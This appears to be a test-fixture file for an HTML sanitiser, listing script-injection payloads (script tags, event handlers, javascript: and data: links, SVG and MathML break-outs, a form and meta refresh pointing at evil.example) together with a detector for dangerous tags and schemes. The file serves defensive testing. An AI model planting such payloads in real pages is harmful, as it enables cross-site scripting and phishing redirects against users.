/**
 * Server texts that try to run code, and what each must lose. Shared by the jsdom and the
 * real-browser tests of the sanitiser.
 */
export const HOSTILE_TEXTS: [string, string][] = [
  ['a script element', '<p>متن</p><script>window.__pwned = "script"</script>'],
  ['an image with onerror', '<img src="x:missing" onerror="window.__pwned = \'onerror\'">'],
  ['inline handlers on formatting', '<b onmouseover="window.__pwned=1" onclick="window.__pwned=1">پررنگ</b>'],
  ['a javascript: link', '<a href="javascript:window.__pwned=\'link\'">بزنید</a>'],
  ['an obfuscated javascript: link', '<a href="  JaVaScRiPt&colon;window.__pwned=1">بزنید</a>'],
  ['a data: html link', '<a href="data:text/html,<script>window.__pwned=1</script>">بزنید</a>'],
  ['an SVG onload', '<svg onload="window.__pwned=\'svg\'"><circle r="5"></circle></svg>'],
  ['an SVG script', '<svg><script>window.__pwned="svg script"</script></svg>'],
  ['an SVG javascript: link', '<svg><a xlink:href="javascript:window.__pwned=1"><text>x</text></a></svg>'],
  ['a frame with srcdoc', '<iframe srcdoc="<script>parent.__pwned=\'srcdoc\'</script>"></iframe>'],
  ['a frame with a javascript: source', '<iframe src="javascript:parent.__pwned=1"></iframe>'],
  ['an object and an embed', '<object data="javascript:window.__pwned=1"></object><embed src="javascript:window.__pwned=1">'],
  ['a MathML break-out', '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned=\'math\'">'],
  ['a form posting elsewhere', '<form action="https://evil.example"><input name="password"><button formaction="javascript:alert(1)">ارسال</button></form>'],
  ['a style sheet over the app', '<style>body { display: none }</style><p>متن</p>'],
  ['a meta refresh and a base', '<meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/">'],
  ['a nested-tag trick', '<scr<script>ipt>window.__pwned=1</scr</script>ipt>'],
  ['an image map with a javascript: area', '<img src="x:missing" usemap="#m"><map name="m"><area shape="default" href="javascript:window.__pwned=\'area\'"></map>'],
  ['a details ontoggle', '<details open ontoggle="window.__pwned=\'toggle\'"><summary>s</summary></details>'],
];

/** A picture of the given size whose whole face is one image-map area pointing at `href`. */
export function imageMap(href: string, size = 100): string {
  const svg = `data:image/svg+xml,%3Csvg xmlns=%22http://www.w3.org/2000/svg%22 width=%22${size}%22 height=%22${size}%22/%3E`;
  return `<p><img src="${svg}" usemap="#zone" width="${size}" height="${size}" alt="نقشه"></p><map name="zone"><area shape="rect" coords="0,0,${size},${size}" href="${href}" target="_self" alt="ناحیه"></map>`;
}

/**
 * Server texts with something a tap could follow, and the address the app may open for it
 * (in the system browser, never in place), or null when the scheme is one it refuses.
 */
export const TAPPABLE_TEXTS: [string, string, string | null][] = [
  ['an outside link', '<a href="https://evil.example/login" target="_top">ورود</a>', 'https://evil.example/login'],
  ['a relative link', '<a href="/login">ورود</a>', null],
  ['an image-map area to an outside page', imageMap('https://evil.example/login'), 'https://evil.example/login'],
  ['an image-map area to sms:', imageMap('sms:+989120000000?body=hi'), null],
  ['an image-map area to xmpp:', imageMap('xmpp:evil@evil.example'), null],
  ['an image-map area to a relative address', imageMap('login'), null],
];

/** A page text with the formatting, links and pictures that must survive. */
export const FRIENDLY_TEXT = [
  '<h2>درباره ما</h2>',
  '<p>متن <strong>پررنگ</strong> و <em>کج</em> با <a href="https://zavo.example/faq">پیوند</a>.</p>',
  '<ul><li>یک</li><li>دو</li></ul>',
  '<p><img src="/uploads/pages/about.svg" alt="زاوو" width="320"></p>',
].join('');

/** What may not be left anywhere in the sanitised nodes. */
export function findDangers(root: ParentNode): string[] {
  const found: string[] = [];
  for (const el of root.querySelectorAll('*')) {
    const tag = el.tagName.toLowerCase();
    if (['script', 'iframe', 'frame', 'object', 'embed', 'svg', 'math', 'form', 'input', 'button', 'style', 'meta', 'base', 'link'].includes(tag)) {
      found.push(`<${tag}>`);
    }
    for (const attr of el.attributes) {
      const value = attr.value.replace(/[\s\u0000-\u001f]/g, '').toLowerCase();
      if (attr.name.startsWith('on')) found.push(`${tag}[${attr.name}]`);
      if (attr.name === 'srcdoc') found.push(`${tag}[srcdoc]`);
      if (/^(javascript|vbscript|data:text)/.test(value) && /href|src|action|data/.test(attr.name)) found.push(`${tag}[${attr.name}=${value}]`);
    }
  }
  return found;
}
